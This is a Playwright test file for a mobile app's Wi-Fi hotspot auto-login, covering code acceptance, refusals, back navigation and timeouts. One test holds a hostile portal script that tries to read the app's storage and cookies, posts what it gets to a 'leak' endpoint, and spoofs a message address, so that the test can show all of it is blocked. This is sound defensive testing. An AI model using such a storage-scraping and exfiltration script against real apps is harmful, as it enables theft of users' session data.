/*
 * Plays the hotspot portal against the app on Wi-Fi and checks that the code it announces either
 * signs the subscriber in or leads back to the login screen. A test first arranges what the portal
 * or the service will do, then starts past the intro, because the hotspot page opens without a tap
 * and a later arrangement could miss its request. The outcome is read from the pages on the stack,
 * the codes sent to AUTO_LOGIN and the stored login flag. Tests that reach the 30-second limit
 * install the page clock before the start and move it by hand.
 */
import type { Page } from '@playwright/test';
import { AUTO_LOGIN } from './support/service_paths';
import { test, expect } from './support/fixtures';
import { pageHadItsTurn } from './support/clock';
import { startPastIntro } from './support/login_screen';
import { formOf } from './support/recorded';
import { dialog, visiblePage } from './support/stack';
import { storedFlag } from './support/storage';
import { type Lang, text } from './support/texts';
import type { RecordedRequest } from '../simulator/src/scenario-client';

// On Wi-Fi the login screen opens the hotspot page at once.
test.use({ connectionType: 'wifi' });

/**
 * A request without a code field comes out as null, so it still takes a place in the mapped list
 * and fails the comparison instead of going unnoticed.
 */
function sentCode(request: RecordedRequest | undefined): string | null {
  return formOf(request).get('code');
}

/**
 * The field is found by its placeholder, which changes with the language, so lang has to match the
 * one the app was started in.
 */
const codeField = (page: Page, lang: Lang = 'ar') =>
  visiblePage(page, 'LoginScreen').getByPlaceholder(text(lang, 'code'));

test('an accepted hotspot code signs in without typing; the dashboard is alone on the stack', async ({
  page,
  sim,
}) => {
  await startPastIntro(page);
  const home = visiblePage(page, 'HomePage');
  await expect(home).toContainText('أحمد محمود', { timeout: 8_000 });
  // Comparing the whole list checks the number of requests as well as the code: a second sign-in
  // attempt would add an entry.
  expect((await sim.requests(AUTO_LOGIN)).map(sentCode)).toEqual(['10001_101']);
  expect(await storedFlag(page, 'login')).toBe('true');
  expect(await storedFlag(page, 'token')).toMatch(/^aesgcm1:/);
  await expect(dialog(page)).toHaveCount(0);

  // Back finds nothing under the dashboard: no login screen while signed in.
  await expect(page.locator('[data-page="LoginScreen"]')).toHaveCount(0);
  await page.goBack();
  // goBack can return before the app has dealt with it. The missing guard entry tells that the
  // back action was taken and not held back, so the checks after it see the final stack.
  await expect.poll(() => page.evaluate(() => history.state?.tavoroBackGuard === true)).toBe(false);
  await expect(visiblePage(page, 'HomePage')).toBeVisible();
  await expect(page.locator('[data-page="LoginScreen"]')).toHaveCount(0);

  // A reload drops whatever the app held in memory, so the dashboard can come back only from what
  // was stored.
  await page.reload();
  await expect(visiblePage(page, 'HomePage')).toContainText('أحمد محمود', { timeout: 6_000 });
});

test.describe('the hotspot page closes back to the login screen', () => {
  // Each row gives the code the portal announces, the codes the service should receive and the
  // text left in the field. A code that was sent and refused is kept for the subscriber to
  // correct; one that fails the app's own check is dropped. So 9999_101, whose first piece is
  // below 10000, gives no request and an empty field.
  for (const [name, code, sent, field] of [
    ['a code no account has is refused: the field gets it', '12345_678', ['12345_678'], '12345_678'],
    ['a further piece is sent with the code', '12345_678_ab', ['12345_678_ab'], '12345_678_ab'],
    ['a first piece below 10000 is not sent', '9999_101', [], ''],
    ['a letter in the second piece is not sent', '10001_1a1', [], ''],
    ['the portal without a redirect is not sent', null, [], ''],
  ] as const) {
    test(name, async ({ page, sim }) => {
      // Has to come before the start, since the portal is opened as soon as the login screen is
      // there.
      await sim.hotspot(code);
      await startPastIntro(page);
      await expect(codeField(page)).toHaveValue(field, { timeout: 8_000 });
      await expect(visiblePage(page, 'LoginScreen')).toBeVisible();
      await expect(page.locator('[data-page="MyWebView"]')).toHaveCount(0);
      expect((await sim.requests(AUTO_LOGIN)).map(sentCode)).toEqual(sent);
      // Null means the flag was never written, which is stricter than finding it stored as false.
      expect(await storedFlag(page, 'login')).toBeNull();
      await expect(dialog(page)).toHaveCount(0);
    });
  }

  test('a reply whose error is not a boolean counts as a refusal', async ({ page, sim }) => {
    // The error field holds the string 'false', which JavaScript treats as true in a condition.
    // The reply also carries a token, so the check at the end can show that a refused reply stores
    // none of it.
    await sim.next({
      path: AUTO_LOGIN,
      envelope: { error: 'false', message: '', logout: false, token: 'abc', data: { app: { version: '3' } } },
    });
    await startPastIntro(page);
    await expect(codeField(page)).toHaveValue('10001_101', { timeout: 8_000 });
    await expect(visiblePage(page, 'LoginScreen')).toBeVisible();
    expect(await storedFlag(page, 'login')).toBeNull();
    expect(await storedFlag(page, 'token')).toBeNull();
  });
});

for (const lang of ['ar', 'en'] as const) {
  test(`the hotspot page (${lang}) covers the portal with the fixed Arabic lines`, async ({ page, sim }) => {
    // The delay keeps the hotspot page up long enough to be read; an immediate acceptance could
    // replace it with the dashboard first.
    await sim.next({ path: AUTO_LOGIN, delayMs: 2_500 });
    await startPastIntro(page, lang);
    const hotspot = visiblePage(page, 'MyWebView');
    // Written out instead of taken from text(lang), because the English run must show the same
    // Arabic lines.
    await expect(hotspot.getByText('برجاء الانتظار', { exact: true })).toBeVisible({ timeout: 6_000 });
    await expect(hotspot.getByText('جاري الدخول التلقائي', { exact: true })).toBeVisible();
    await expect(hotspot.getByRole('status')).toBeVisible();
    await expect(visiblePage(page, 'HomePage')).toBeVisible({ timeout: 6_000 });
  });
}

test('back before the reply closes the page; the late acceptance changes nothing', async ({ page, sim }) => {
  await sim.next({ path: AUTO_LOGIN, delayMs: 2_000 });
  // Registered before the start, as waitForResponse sees only responses that arrive after it is
  // called. It is awaited further down, once the page has been closed.
  const lateReply = page.waitForResponse((response) => response.url().endsWith(AUTO_LOGIN));
  await startPastIntro(page);
  await expect(visiblePage(page, 'MyWebView')).toBeVisible({ timeout: 6_000 });
  await page.goBack();
  await expect(visiblePage(page, 'LoginScreen')).toBeVisible();
  // Makes sure the request really left before the page closed; otherwise there would be no late
  // acceptance to ignore.
  await expect.poll(() => sim.requests(AUTO_LOGIN).then((requests) => requests.length)).toBe(1);
  // The app's time to act on the acceptance counts from its arrival, however late a loaded machine makes it.
  await (await lateReply).finished();
  await pageHadItsTurn(page);
  await expect(visiblePage(page, 'LoginScreen')).toBeVisible();
  await expect(page.locator('[data-page="HomePage"]')).toHaveCount(0);
  expect(await storedFlag(page, 'login')).toBeNull();
});

test.describe('without a reply', () => {
  test.use({ allowConsoleErrors: ['Failed to load resource'] });

  test('the page waits for its 30-second limit, then closes', async ({ page, sim }) => {
    // Installed before the app loads, so the timer behind the limit is created on the clock that
    // runFor moves.
    await page.clock.install();
    await page.route(`**/svc${AUTO_LOGIN}`, (route) => route.abort('connectionreset'));
    await startPastIntro(page);
    await expect(visiblePage(page, 'MyWebView')).toBeVisible({ timeout: 6_000 });
    // The request is aborted inside the browser, so the simulator sees nothing: the app is facing
    // a lost connection, not a refusal.
    await expect.poll(() => sim.requests(AUTO_LOGIN).then((requests) => requests.length)).toBe(0);
    // 25 s and then 6 s more bracket the limit: the page is still up before 30 s and gone by 31 s.
    // The installed clock also runs on by itself, and the 5 s of margin leave room for that.
    await page.clock.runFor(25_000);
    await expect(visiblePage(page, 'MyWebView')).toBeVisible();
    await page.clock.runFor(6_000);
    await expect(visiblePage(page, 'LoginScreen')).toBeVisible();
    await expect(codeField(page)).toHaveValue('10001_101');
  });

  test('at the limit the page steps back once in the portal and handles the page that loads', async ({
    page,
  }) => {
    await page.clock.install();
    // Codes are collected here because aborted requests never reach the simulator's own list.
    const codes: (string | null)[] = [];
    await page.route(`**/svc${AUTO_LOGIN}`, (route) => {
      codes.push(new URLSearchParams(route.request().postData() ?? '').get('code'));
      // Both pages before the limit get no reply; the one after stepping back is answered.
      return codes.length <= 2 ? route.abort('connectionreset') : route.continue();
    });
    await startPastIntro(page);
    await expect.poll(() => codes, { timeout: 8_000 }).toEqual(['10001_101']);
    // The portal moves on to a further page, so there is a page to go back to.
    const portal = page.frameLocator('iframe[title="hotspot"]');
    // Runs inside the portal's frame. The relative address replaces the last part of the current
    // one, so welcome/10001_101 becomes welcome/10002_102 and the frame gains a history entry to
    // step back over.
    await portal.locator('body').evaluate(() => {
      location.href = '10002_102';
    });
    await expect.poll(() => codes).toEqual(['10001_101', '10002_102']);
    await expect(visiblePage(page, 'MyWebView')).toBeVisible();
    await page.clock.runFor(31_000);
    await expect(visiblePage(page, 'HomePage')).toContainText('أحمد محمود');
    // The third code is the first page's again: the step back loaded that page anew and its
    // sign-in was answered. A second step back or a retry would make the list longer.
    expect(codes).toEqual(['10001_101', '10002_102', '10001_101']);
  });
});

test.describe('a hostile portal', () => {
  // Its report goes to an address the simulator does not know, answered 404.
  test.use({ allowConsoleErrors: ['Failed to load resource'] });

  test('a hostile portal page can read none of the app storage and cannot fake its address', async ({
    page,
    sim,
  }) => {
    // The page tries every store of the app's origin, then reports what it got to its own server.
    const hostile = `<!doctype html><script>
    const tries = {
      localStorage: () => localStorage.getItem('CapacitorStorage.open'),
      sessionStorage: () => sessionStorage.length,
      parentStorage: () => parent.localStorage.getItem('CapacitorStorage.open'),
      parentDocument: () => parent.document.title,
      cookie: () => document.cookie,
      indexedDB: () => new Promise((done, fail) => {
        const open = indexedDB.open('tavoro');
        open.onsuccess = () => done(open.result.objectStoreNames.length);
        open.onerror = () => fail(open.error);
      }),
    };
    (async () => {
      const got = {};
      for (const [name, attempt] of Object.entries(tries)) {
        try { got[name] = 'read: ' + String(await attempt()); } catch (error) { got[name] = 'blocked: ' + error.name; }
      }
      await fetch('leak', { method: 'POST', mode: 'no-cors', body: JSON.stringify(got) });
      parent.postMessage({ hotspotAddress: 'http://elsewhere.example/10001_101' }, '*');
    })();
  </script>`;
    await sim.next({ path: '/hotspot/', raw: hostile, contentType: 'text/html; charset=utf-8' });
    await page.clock.install();
    await startPastIntro(page);
    await expect(visiblePage(page, 'MyWebView')).toBeVisible({ timeout: 6_000 });
    // The page sends its report after the last attempt, so once it has arrived all the results are
    // in.
    await expect.poll(() => sim.requests('/hotspot/leak').then((requests) => requests.length)).toBe(1);
    const [leak] = await sim.requests('/hotspot/leak');
    const got = JSON.parse(Buffer.from(leak!.body, 'base64').toString('utf8')) as Record<string, string>;
    // Without this count an empty report would pass, since the loop below would have nothing to
    // check.
    expect(Object.keys(got)).toHaveLength(6);
    for (const [name, outcome] of Object.entries(got)) {
      expect(outcome, name).toMatch(/^blocked: /);
    }
    // An address on another origin is not taken for the portal's.
    await page.clock.runFor(31_000);
    await expect(visiblePage(page, 'LoginScreen')).toBeVisible();
    // The address the page announced ends in 10001_101, a code that signs in elsewhere in these
    // tests, so the absence of a request shows that the address itself was turned down.
    expect(await sim.requests(AUTO_LOGIN)).toHaveLength(0);
  });
});

test.describe('the page always ends after its limit', () => {
  test.use({ allowConsoleErrors: ['Failed to load resource'] });

  /**
   * Starts with no sign-in ever answered and the portal moved on to a second page, so that the limit steps
   * back; gives the codes sent so far.
   */
  async function twoPortalPagesUnanswered(page: Page): Promise<(string | null)[]> {
    await page.clock.install();
    const codes: (string | null)[] = [];
    await page.route(`**/svc${AUTO_LOGIN}`, (route) => {
      codes.push(new URLSearchParams(route.request().postData() ?? '').get('code'));
      return route.abort('connectionreset');
    });
    await startPastIntro(page);
    // The first page must have sent its code before the frame moves on, or the order of the codes
    // would not be certain.
    await expect.poll(() => codes, { timeout: 8_000 }).toEqual(['10001_101']);
    await page
      .frameLocator('iframe[title="hotspot"]')
      .locator('body')
      .evaluate(() => {
        location.href = '10002_102';
      });
    await expect.poll(() => codes).toEqual(['10001_101', '10002_102']);
    // The array stays live: the route handler goes on adding to it after this returns, so callers
    // can poll it for later requests.
    return codes;
  }

  test('a sign-in that fails after stepping back closes the page', async ({ page }) => {
    const codes = await twoPortalPagesUnanswered(page);
    await page.clock.runFor(31_000);
    // The repeated first code fails as well. The step back is already used up, so the page closes
    // instead of trying once more.
    await expect.poll(() => codes).toEqual(['10001_101', '10002_102', '10001_101']);
    await expect(visiblePage(page, 'LoginScreen')).toBeVisible();
    await expect(page.locator('[data-page="MyWebView"]')).toHaveCount(0);
  });

  test('a page stepped back to that never finishes loading closes it', async ({ page }) => {
    // The first visit of the welcome page loads; going back to it later never reaches the end the app
    // hears of (the page that would announce its address). A held navigation would hold the page clock too.
    let steppedBack = false;
    let held = 0;
    await page.route('**/hotspot/welcome/10001_101', (route) => {
      // The route is set before the helper runs because the helper loads this same address; the
      // flag lets that first visit through.
      if (!steppedBack) return route.continue();
      held++;
      return route.fulfill({ contentType: 'text/html', body: '<!doctype html><p>…</p>' });
    });
    const codes = await twoPortalPagesUnanswered(page);
    steppedBack = true;
    await page.clock.runFor(31_000);
    await expect.poll(() => held).toBe(1);
    await expect(visiblePage(page, 'MyWebView')).toBeVisible();
    // The page stepped back to gets a limit of its own, so closing takes a second 30 s after the
    // first 31.
    await page.clock.runFor(30_000);
    await expect(visiblePage(page, 'LoginScreen')).toBeVisible();
    // The page served in place of the welcome page announces nothing, so no third sign-in is sent.
    expect(codes).toHaveLength(2);
  });
});
